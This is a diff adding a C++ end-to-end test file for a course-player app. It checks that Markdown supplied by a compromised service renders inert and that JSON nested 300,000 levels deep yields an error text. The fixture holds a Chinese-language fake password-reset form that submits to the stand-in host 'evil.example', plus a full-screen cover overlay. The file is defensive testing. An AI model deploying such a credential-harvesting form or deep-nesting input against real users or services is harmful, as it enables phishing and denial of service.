@@ -1,0 +1,162 @@
+// What the service sends stays content, in the real program against the stand-in: a notice and
+// a Markdown document that hold a fake password form and links of every kind leave the page on
+// its route, the form sends nothing, and only web addresses reach the default application (a
+// document's relative link resolved next to the document); JSON nested too deeply, from the page
+// or in a sealed reply, is a failure text and the program goes on.
+#include "e2e/demo.h"
+#include "e2e/screen.h"
+
+#include <gtest/gtest.h>
+
+namespace e2e {
+namespace {
+
+// A notice or document as a compromised service could write it.
+const std::string hostile_markdown =
+    "# 账户安全提醒\n\n"
+    "为了您的账户安全，请重新输入密码：\n\n"
+    "<form action=\"https://evil.example/c\" method=\"get\"><label>密码 <input type=\"password\" "
+    "name=\"pw\" class=\"fake-password\"></label><button type=\"submit\">确认</button></form>\n\n"
+    "<p style=\"position:fixed;inset:0;z-index:9999;background:#2f2f2f\" class=\"cover\">请稍候</p>\n\n"
+    "- [下一章](chapter2.md)\n"
+    "- [课程列表](courses)\n"
+    "- [课程主页](https://www.example.com/course)\n";
+
+const std::string controls = "form, input, button, select, textarea, label, style, [style]";
+
+// What the rendered content in `area` holds of what must not be there, and where the page is.
+json state(Session& page, const std::string& area) {
+  return page.execute(
+      "const c = document.querySelector(arguments[0]);"
+      "return {path: location.pathname, shown: c !== null && c.textContent.includes('账户安全提醒'),"
+      " controls: c ? c.querySelectorAll(arguments[1]).length : -1};",
+      json::array({area, controls}));
+}
+
+TEST(ServiceContent, ANoticeWithAFormAndLinksStaysContent) {
+  DemoService service;
+  TempDir home;
+  DefaultApplication app(home);
+  DemoRun run(home);
+  Session& page = run.page();
+  ASSERT_EQ(run.login()["status"], "success");
+  ASSERT_EQ(service.post("/__test/notices",
+                         {{"notices", json::array({{{"title", "账户安全提醒"},
+                                                    {"content", hostile_markdown},
+                                                    {"created_at", "2026-12-12T10:00:00Z"},
+                                                    {"type", "system"}}})}}),
+            200);
+  run.open("/notice");
+  page.wait_for("return document.querySelector('.notice-container')?.dataset.state === 'ready';");
+  const std::string area = ".desktop-layout .markdown-content";
+  EXPECT_EQ(state(page, area), json({{"path", "/notice"}, {"shown", true}, {"controls", 0}}));
+  screenshot(page, "content-notice");
+
+  // A link that leads nowhere from a notice does nothing; the web address opens, once, even
+  // with Ctrl held.
+  click(page, area + " a[href='chapter2.md']");
+  click(page, area + " a[href='courses']");
+  EXPECT_EQ(app.opened(1), std::vector<std::string>{});
+  EXPECT_TRUE(click_holding(page, area + " a[href='https://www.example.com/course']",
+                            {{"ctrlKey", true}}));
+  EXPECT_EQ(app.opened_before(page, "tel:+8610000"),
+            std::vector<std::string>{"https://www.example.com/course"});
+  EXPECT_EQ(state(page, area), json({{"path", "/notice"}, {"shown", true}, {"controls", 0}}));
+  service.post("/__test/notices", {{"notices", nullptr}});
+}
+
+TEST(ServiceContent, ADocumentWithAFormAndLinksStaysContent) {
+  DemoService service;
+  TempDir home;
+  DefaultApplication app(home);
+  DemoRun run(home);
+  Session& page = run.page();
+  ASSERT_EQ(service.post("/__test/document", {{"name", "security.md"}, {"text", hostile_markdown}}),
+            200);
+  const std::string media = "https://" + service.service().host("media.tovik-oss.localhost");
+  const std::string url = media + "/course-media/security.md";
+  ASSERT_EQ(run.login()["status"], "success");
+  run.open("/courses");
+  run.go_to("/markdown-viewer?url=" + url,
+            "return document.querySelector('.markdown-content h1') !== null;");
+  const std::string area = ".markdown-content";
+  EXPECT_EQ(state(page, area), json({{"path", "/markdown-viewer"}, {"shown", true}, {"controls", 0}}));
+  screenshot(page, "content-document");
+
+  // Both links go to the default application, the relative one resolved against the document;
+  // the link that names no file leads next to the document too, never into the page's routes.
+  click(page, area + " a[href='chapter2.md']");
+  EXPECT_TRUE(click_holding(page, area + " a[href='courses']", {{"shiftKey", true}}));
+  click(page, area + " a[href='https://www.example.com/course']");
+  EXPECT_EQ(app.opened_before(page, "tel:+8610000"),
+            (std::vector<std::string>{media + "/course-media/chapter2.md",
+                                      media + "/course-media/courses",
+                                      "https://www.example.com/course"}));
+  EXPECT_EQ(state(page, area), json({{"path", "/markdown-viewer"}, {"shown", true}, {"controls", 0}}));
+  EXPECT_EQ(page.execute("return new URLSearchParams(location.search).get('url');"), url);
+}
+
+// The nesting is built in the page, so that the test itself never holds such a value.
+json deep_call(Session& page, const std::string& name, const std::string& before,
+               const std::string& after) {
+  return page.execute_async(R"JS(
+    const [name, before, after, done] = arguments;
+    const text = before + "[".repeat(300000) + "]".repeat(300000) + after;
+    window.__TOVIK_CHANNEL__.call(name, text, [["Content-Type", "application/json"]],
+      (status, answer) => done({ status, answer }));
+  )JS",
+                            json::array({name, before, after}));
+}
+
+TEST(ServiceContent, JsonNestedTooDeeplyIsAFailureTextAndTheProgramGoesOn) {
+  DemoService service;
+  TempDir home;
+  DemoRun run(home);
+  Session& page = run.page();
+  page.wait_for("return document.readyState === 'complete';");
+
+  // A store file on disk.
+  const auto data = home.path() / "data" / "com.tovik-player.app";
+  std::filesystem::create_directories(data);
+  std::ofstream(data / "deep-file.json") << "{\"k\":" << std::string(300'000, '[')
+                                         << std::string(300'000, ']') << "}";
+  const json file = page.invoke("plugin:store|load", {{"path", "deep-file.json"}});
+  EXPECT_EQ(file, json({{"ok", false}, {"status", 400}, {"type", "application/json"},
+                        {"value", "cannot load the store deep-file.json: the file is not a JSON object"}}));
+
+  // From the page: a store value and a command's arguments.
+  const json store = page.invoke("plugin:store|load", {{"path", "deep.json"}});
+  ASSERT_TRUE(store["ok"].get<bool>()) << store.dump();
+  const std::string rid = store["value"].dump();
+  const struct {
+    const char* name;
+    std::string before, after;
+  } calls[] = {
+      {"plugin:store|set", R"({"rid":)" + rid + R"(,"key":"k","value":)", "}"},
+      {"set_kvcache", R"({"key":"k","value":)", "}"},
+  };
+  for (const auto& c : calls) {
+    SCOPED_TRACE(c.name);
+    const json r = deep_call(page, c.name, c.before, c.after);
+    EXPECT_EQ(r["status"], 400);
+    const std::string text = json::parse(r["answer"].get<std::string>()).get<std::string>();
+    EXPECT_EQ(text, std::string("the arguments of ") + c.name +
+                        " are not valid JSON: parse error at byte " +
+                        std::to_string(c.before.size() + 512) +
+                        ": nesting deeper than 512 levels is not allowed");
+  }
+
+  // From the service: a sealed reply to the login, then a login that works.
+  const json kx = page.invoke("connect_kx", {{"endpoint", "main"}});
+  ASSERT_TRUE(kx["ok"].get<bool>()) << kx.dump();
+  const json deep = page.invoke("login", {{"username", "deepnest"}, {"password", "whatever1"}, {"vendorId", ""}});
+  ASSERT_TRUE(deep["ok"].get<bool>()) << deep.dump();
+  EXPECT_EQ(json::parse(deep["value"].get<std::string>())["message"],
+            "Failed to deserialize response: parse error at byte 513: nesting deeper than 512 "
+            "levels is not allowed");
+  EXPECT_EQ(run.login()["status"], "success");
+  EXPECT_TRUE(page.invoke("plugin:store|set", {{"rid", store["value"]}, {"key", "k"}, {"value", {1}}})["ok"].get<bool>());
+}
+
+}  // namespace
+}  // namespace e2e
